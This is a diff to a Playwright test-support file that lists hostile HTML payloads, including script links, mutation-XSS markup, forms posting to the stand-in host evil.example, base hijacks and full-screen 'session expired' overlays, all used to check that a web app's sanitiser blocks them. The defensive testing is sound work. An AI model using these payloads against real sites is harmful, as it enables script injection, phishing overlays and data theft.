@@ -2,7 +2,8 @@
 // host, cover or restyle the app, or take it elsewhere if any of it were honoured, and a watch
 // that tells, payload by payload, what each one achieved. Every payload carries its own id: it
 // calls `hostile(id)` when it runs, asks for `https://evil.example/<id>...` when it fetches, and
-// marks what it would lay over the app with the class `evil-<id>`.
+// marks what it would lay over the app with the title `evil-<id>` (the class `evil-<id>` in a
+// block's own markup, which keeps its classes for the block's CSS).
 import type { Page } from '@playwright/test'
 import { watchPolicyViolations, type PolicyViolation } from './support'
 
@@ -19,22 +20,26 @@ export const MARKUP_PAYLOADS: readonly Payload[] = [
   ['an opened details handler', (id) => `<details open ontoggle="hostile('${id}')"><summary>Dettagli</summary></details>`],
   ['a field that takes the focus', (id) => `<input autofocus onfocus="hostile('${id}')">`],
   ['an animation handler', (id) => `<p style="animation: spin 1s" onanimationstart="hostile('${id}')">Animato</p>`],
-  ['a script link', (id) => `<a class="evil-${id}" href="javascript:hostile('${id}')">Apri</a>`],
-  ['a script link hidden by a tab', (id) => `<a class="evil-${id}" href="jav&#x09;ascript:hostile('${id}')">Apri</a>`],
-  ['a document link', (id) => `<a class="evil-${id}" href="data:text/html,<script>opener.hostile('${id}')</script>">Apri</a>`],
+  ['a script link', (id) => `<a title="evil-${id}" href="javascript:hostile('${id}')">Apri</a>`],
+  ['a script link hidden by a tab', (id) => `<a title="evil-${id}" href="jav&#x09;ascript:hostile('${id}')">Apri</a>`],
+  ['a document link', (id) => `<a title="evil-${id}" href="data:text/html,<script>opener.hostile('${id}')</script>">Apri</a>`],
   ['a frame with its own document', (id) => `<iframe srcdoc="<script>parent.hostile('${id}')</script>"></iframe>`],
   ['a script frame', (id) => `<iframe src="javascript:parent.hostile('${id}')"></iframe>`],
   ['a frame from another host', (id) => `<iframe src="${EVIL}/${id}.html"></iframe>`],
   ['an object and an embed', (id) => `<object data="${EVIL}/${id}.swf"></object><embed src="${EVIL}/${id}.swf">`],
-  ['a form that posts elsewhere', (id) => `<form action="${EVIL}/${id}" method="post"><input name="q"><button class="evil-${id}">Invia</button></form>`],
+  ['a form that posts elsewhere', (id) => `<form action="${EVIL}/${id}" method="post"><input name="q"><button title="evil-${id}">Invia</button></form>`],
   ['a refresh to another host', (id) => `<meta http-equiv="refresh" content="0;url=${EVIL}/${id}">`],
   ['a base address elsewhere', (id) => `<base href="${EVIL}/${id}/"><img src="logo.png" alt="">`],
   ['markup that changes meaning when parsed again (noscript)', (id) => `<noscript><p title="</noscript><img src=x onerror=hostile('${id}')>"></p></noscript>`],
   ['markup that changes meaning when parsed again (MathML)', (id) => `<math><mtext><table><mglyph><style><img src=x onerror=hostile('${id}')></style></mglyph></table></mtext></math>`],
   ['template syntax', (id) => `<p>{{ constructor.constructor("hostile('${id}')")() }}</p>`],
-  ['a full-screen overlay', (id) => `<div class="evil-${id}" style="position: fixed; top: -100vh; left: -100vw; width: 300vw; height: 300vh; z-index: 2147483647; background: #c00">Coperto</div>`],
-  ['a sticky cover', (id) => `<div class="evil-${id}" style="position: sticky; top: 0; height: 100vh; z-index: 2147483647; background: #c00">Coperto</div>`],
-  ['an overlay written with an escape', (id) => `<div class="evil-${id}" style="position: \\66 ixed; inset: 0; z-index: 2147483647; background: #c00">Coperto</div>`],
+  ['a full-screen overlay', (id) => `<div title="evil-${id}" style="position: fixed; top: -100vh; left: -100vw; width: 300vw; height: 300vh; z-index: 2147483647; background: #c00">Coperto</div>`],
+  ['a sticky cover', (id) => `<div title="evil-${id}" style="position: sticky; top: 0; height: 100vh; z-index: 2147483647; background: #c00">Coperto</div>`],
+  ['an overlay written with an escape', (id) => `<div title="evil-${id}" style="position: \\66 ixed; inset: 0; z-index: 2147483647; background: #c00">Coperto</div>`],
+  ['a kit class that fixes a cover over the app', (id) => `<div title="evil-${id}" class="position-fixed top-0 left-0 w-100 h-100" style="z-index: 2147483647; background: #c00">Sessione scaduta</div>`],
+  ['an absolute cover with large offsets', (id) => `<div title="evil-${id}" style="position: absolute; top: -2000px; left: -2000px; width: 6000px; height: 6000px; z-index: 2147483647; background: #c00">Sessione scaduta</div>`],
+  ['negative margins that pull a cover over the page', (id) => `<div title="evil-${id}" style="position: relative; margin: -3000px 0 0 -3000px; width: 7000px; height: 7000px; z-index: 2147483647; background: #c00">Sessione scaduta</div>`],
+  ['a transform that moves a cover over the bars', (id) => `<div title="evil-${id}" style="position: relative; height: 40px; transform: translateY(-150vh) scale(40); z-index: 2147483647; background: #c00">Sessione scaduta</div>`],
   ['a picture from another host', (id) => `<img alt="" src="${EVIL}/${id}.png">`],
   ['a picture from another host without scheme', (id) => `<img alt="" src="//evil.example/${id}.png">`],
   ['a picture set from another host', (id) => `<img alt="" src="/media/placeholder.svg" srcset="${EVIL}/${id}.png 2x">`],
@@ -138,12 +143,13 @@ export async function watchHostile(page: Page): Promise<HostileWatch> {
           : [[8, 8], [innerWidth / 2, 8], [innerWidth - 8, 8]]
         const caseOf = (el: Element | null | undefined) => {
           const block = el?.closest('[id^="category-block-"]')
-          return el?.closest('[class*="evil-"]')?.className ?? (block && blockCases[block.id]) ?? ''
+          const evil = el?.closest('[class*="evil-"], [title*="evil-"]')
+          return (evil && `${evil.getAttribute('title') ?? ''} ${evil.getAttribute('class') ?? ''}`) || (block && blockCases[block.id]) || ''
         }
         // The case whose drawing is at the point outside its own box (its dialog or block).
         const coveringAt = (x: number, y: number) => {
           const el = document.elementFromPoint(x, y)
-          const evil = el?.closest('[class*="evil-"]')
+          const evil = el?.closest('[class*="evil-"], [title*="evil-"]')
           const box = evil?.parentElement?.closest('[role="dialog"], .v-overlay__content, [id^="category-block-"]')?.getBoundingClientRect()
           if (evil && box && x >= box.left && x <= box.right && y >= box.top && y <= box.bottom) return ''
           return caseOf(el)
@@ -158,7 +164,7 @@ export async function watchHostile(page: Page): Promise<HostileWatch> {
         }
         // Lifted out of the flow onto the page: blocks clip what they draw, so only outside a block.
         const lifted = [
-          ...Array.from(document.querySelectorAll<HTMLElement>('[class*="evil-"]')).filter((el) => !el.closest('[id^="category-block-"]')),
+          ...Array.from(document.querySelectorAll<HTMLElement>('[class*="evil-"], [title*="evil-"]')).filter((el) => !el.closest('[id^="category-block-"]')),
           ...Object.keys(blockCases).flatMap((id) => Array.from(document.querySelectorAll<HTMLElement>(`#${id}`))),
         ]
           .filter((el) => /fixed|sticky/.test(getComputedStyle(el).position))
